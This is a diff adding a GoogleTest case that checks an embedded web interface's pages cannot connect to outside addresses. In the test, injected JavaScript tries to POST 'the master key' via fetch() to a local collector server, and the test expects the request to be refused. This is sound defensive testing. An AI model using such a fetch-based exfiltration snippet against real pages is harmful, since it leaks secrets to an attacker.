@@ -2,6 +2,7 @@
 // embedded interface runs under it, and a script injected into the page does not.
 #include <gtest/gtest.h>
 
+#include "support/http_server.hpp"
 #include "support/webdriver.hpp"
 
 namespace corvanta::testing {
@@ -77,6 +78,20 @@ TEST_F(AssetScheme, AnInlineScriptInjectedIntoAnOwnPageDoesNotRun) {
   auto gpu = session_->invoke("get_gpu_data");
   ASSERT_TRUE(gpu) << gpu.error().message();
   EXPECT_TRUE(gpu->contains("ok"));
+}
+
+// An injected script that got past the policy still could not send what it read elsewhere:
+// the pages connect only to themselves, the platform and the orchestrator.
+TEST_F(AssetScheme, APageCannotConnectToAnotherAddress) {
+  HttpServer collector([](const HttpRequest&) { return HttpResponse::text(200, "collected"); });
+  auto outcome = session_->driver().execute_async(R"JS(
+    const done = arguments[arguments.length - 1];
+    fetch(arguments[0], { method: 'POST', body: 'the master key' })
+      .then((r) => done('sent: ' + r.status), (error) => done('refused: ' + error.name));
+  )JS", json::array({collector.url("/collect")}));
+  ASSERT_TRUE(outcome) << outcome.error().message();
+  EXPECT_EQ(*outcome, "refused: TypeError");
+  EXPECT_EQ(collector.request_count(), 0u);
 }
 
 }  // namespace
